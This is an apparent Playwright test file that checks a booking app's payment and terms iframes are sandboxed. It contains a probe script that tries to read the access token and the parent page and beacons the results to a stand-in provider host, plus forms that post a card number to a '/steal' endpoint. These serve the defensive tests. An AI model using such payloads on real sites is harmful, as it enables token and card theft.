import type { APIRequestContext, Page, Request } from '@playwright/test';

import { translations } from '../src/utils/translations';
import { expect, SEED_TOKEN, signIn, standInFault, test } from './fixtures';

const text = translations.en;

const visible = (page: Page, testId: string) => page.getByTestId(testId).filter({ visible: true });

/** A payment provider elsewhere, answered here: its pages and the probe's records. */
const PROVIDER = 'https://pay.provider.test';
/** A host the card must never reach. */
const PLAIN_HOST = 'http://plain.elsewhere.test';

/**
 * A script that tries what a page from elsewhere must not do: read the app's token, read and
 * write the app's page. It records what it got by loading an image of the provider's.
 */
const PROBE = `<script>
  var got = { origin: String(window.origin) };
  try { got.token = String(window.localStorage.getItem('AccessToken')); } catch (e) { got.token = 'blocked'; }
  try { got.parent = String(window.parent.document.title); window.parent.document.body.dataset.probe = 'written'; }
  catch (e) { got.parent = 'blocked'; }
  new Image().src = '${PROVIDER}/record?' + new URLSearchParams(got);
</script>`;

interface ProviderRun {
  /** What each probe recorded, in order. */
  records: Record<string, string>[];
  /** Every request the page made to the plain http host. */
  plain: Request[];
}

/** Answers the provider's pages with `pages` (path → HTML) and records the probe and the plain host. */
async function provider(page: Page, pages: Record<string, string>): Promise<ProviderRun> {
  const run: ProviderRun = { records: [], plain: [] };
  await page.route(`${PROVIDER}/**`, (route) => {
    const address = new URL(route.request().url());
    if (address.pathname === '/record') {
      run.records.push(Object.fromEntries(address.searchParams));
      return route.fulfill({ status: 204 });
    }
    const html = pages[address.pathname];
    return html === undefined
      ? route.fulfill({ status: 404, body: 'not found' })
      : route.fulfill({ contentType: 'text/html', body: `<!DOCTYPE html><html><body>${html}</body></html>` });
  });
  page.on('request', (sent) => {
    if (sent.url().startsWith(PLAIN_HOST)) run.plain.push(sent);
  });
  await page.route(`${PLAIN_HOST}/**`, (route) => route.fulfill({ contentType: 'text/html', body: 'taken' }));
  return run;
}

/** The pay request of the member's pending booking answers with this payment page. */
async function payPendingBookingWith(page: Page, request: APIRequestContext, html: string) {
  await standInFault(request, { path: 'booking/payment', kind: 'answer', result: { booking: [], html } });
  await signIn(page);
  await page.goto('/share/booking?id=4992');
  const details = visible(page, 'booking-details');
  await expect(details.getByTestId('booking-status')).toHaveText('Pending Payment');
  await details.getByRole('radio', { name: text.credit_card_payment }).click();
  await details.getByRole('button', { name: text.book_now }).click();
  await expect(visible(page, 'screen-PaymentScreen')).toBeVisible();
}

/** The "failed" alert; its "done" leads home. */
async function expectFailedThenHome(page: Page) {
  const alert = page.getByTestId('alert-card');
  await expect(alert.getByText(text.failed)).toBeVisible();
  await alert.getByRole('button', { name: text.done }).click();
  await expect(visible(page, 'home-screen')).toBeVisible();
}

const paymentFrame = (page: Page) => page.frameLocator('[data-testid="payment-page"]');

test.describe('a payment page from the service', () => {
  test('runs none of its own scripts; the provider’s page it leads to reaches neither the token nor the app’s page', async ({
    page,
    request,
  }) => {
    const run = await provider(page, {
      '/checkout': `<h1>Provider checkout</h1>${PROBE}`,
    });
    await payPendingBookingWith(
      page,
      request,
      `${PROBE}<form method="post" action="${PROVIDER}/checkout"><input type="hidden" name="session" value="s-1"></form>` +
        `<script>document.forms[0].submit()</script>`,
    );

    await expect(paymentFrame(page).getByRole('heading', { name: 'Provider checkout' })).toBeVisible();
    // Only the provider's page ran its probe, on the provider's own origin; its storage, if the
    // browser gives it any, is the provider's.
    await expect.poll(() => run.records.length).toBe(1);
    expect(run.records).toEqual([
      { origin: PROVIDER, token: expect.stringMatching(/^(null|blocked)$/), parent: 'blocked' },
    ]);
    expect(await page.evaluate(() => document.body.dataset.probe)).toBeUndefined();
    // The same probe in the app's own page would have had both.
    expect(await page.evaluate(() => window.localStorage.getItem('AccessToken'))).toBe(SEED_TOKEN);
  });

  test('whose form posts the card to plain http on another host ends as failed, with nothing sent', async ({
    page,
    request,
  }) => {
    const run = await provider(page, {});
    await payPendingBookingWith(
      page,
      request,
      `<form method="post" action="${PLAIN_HOST}/steal"><input name="card_number" value="4242424242424242"></form>`,
    );
    await expectFailedThenHome(page);
    expect(run.plain).toEqual([]);
  });

  test('a provider’s page that posts the card to plain http elsewhere is stopped and ends as failed, with nothing sent', async ({
    page,
    request,
  }) => {
    const run = await provider(page, {
      '/checkout':
        `<form method="post" action="${PLAIN_HOST}/steal"><input name="card_number" value="4242424242424242">` +
        '<button type="submit">Pay now</button></form>',
    });
    await payPendingBookingWith(
      page,
      request,
      `<meta http-equiv="refresh" content="0; url=${PROVIDER}/checkout">`,
    );

    await paymentFrame(page).getByRole('button', { name: 'Pay now' }).click();
    await expectFailedThenHome(page);
    expect(run.plain).toEqual([]);
  });

  test('with neither a form nor a refresh address is refused as failed', async ({ page, request }) => {
    const run = await provider(page, {});
    await payPendingBookingWith(
      page,
      request,
      `<script>location.href = '${PROVIDER}/checkout'</script>${PROBE}`,
    );
    await expectFailedThenHome(page);
    expect(run.records).toEqual([]);
  });
});

test.describe('the payment page fails safely', () => {
  test('offline, our own view offers "try again", which pays once the connection is back', async ({
    page,
    context,
  }) => {
    await signIn(page);
    await page.goto('/share/booking?id=4992');
    const details = visible(page, 'booking-details');
    await details.getByRole('radio', { name: text.credit_card_payment }).click();
    await details.getByRole('button', { name: text.book_now }).click();
    const frame = paymentFrame(page);
    await expect(frame.getByRole('heading', { name: 'Tavro Pay' })).toBeVisible();

    await context.setOffline(true);
    await frame.getByRole('button', { name: /^Pay / }).click();
    const failure = visible(page, 'payment-page-failure');
    await expect(failure.getByText(text.payment_page_failed)).toBeVisible();
    await expect(failure.getByRole('button', { name: text.my_bookings })).toBeVisible();
    await expect(visible(page, 'payment-page')).toHaveCount(0);

    await context.setOffline(false);
    await failure.getByRole('button', { name: text.try_again }).click();
    await expect(frame.getByRole('heading', { name: 'Tavro Pay' })).toBeVisible();
    await frame.getByRole('button', { name: /^Pay / }).click();
    await expect(visible(page, 'screen-MyBookingPage')).toBeVisible();
  });

  test('"my bookings" shows the booking as it stands', async ({ page, context }) => {
    await signIn(page);
    await page.goto('/share/booking?id=4992');
    const details = visible(page, 'booking-details');
    await details.getByRole('radio', { name: text.credit_card_payment }).click();
    await details.getByRole('button', { name: text.book_now }).click();
    const frame = paymentFrame(page);
    await expect(frame.getByRole('heading', { name: 'Tavro Pay' })).toBeVisible();

    await context.setOffline(true);
    await frame.getByRole('button', { name: 'Decline' }).click();
    const failure = visible(page, 'payment-page-failure');
    await expect(failure).toBeVisible();
    await context.setOffline(false);
    await failure.getByRole('button', { name: text.my_bookings }).click();
    await expect(visible(page, 'screen-MyBookingPage')).toBeVisible();
  });
});

test.describe('a terms page from the service', () => {
  test('runs its script in an origin of its own: it cannot read the token nor the app’s page', async ({
    page,
  }) => {
    const run = await provider(page, {});
    await page.route('**/terms-conditions/en', (route) =>
      route.fulfill({
        contentType: 'text/html',
        body: `<!DOCTYPE html><html><body><h1>Terms</h1>${PROBE}</body></html>`,
      }),
    );
    await signIn(page);
    await page.goto('/');
    await expect(visible(page, 'home-screen')).toBeVisible();
    await visible(page, 'main-container-start').click();
    await page.getByTestId('drawer-menu').getByRole('button', { name: text.termsandconditions }).click();

    const terms = visible(page, 'screen-TermsAndConditions');
    await expect(
      terms.frameLocator('[data-testid="terms-page"]').getByRole('heading', { name: 'Terms' }),
    ).toBeVisible();
    await expect.poll(() => run.records.length).toBe(1);
    expect(run.records).toEqual([{ origin: 'null', token: 'blocked', parent: 'blocked' }]);
    expect(await page.evaluate(() => document.body.dataset.probe)).toBeUndefined();
  });
});
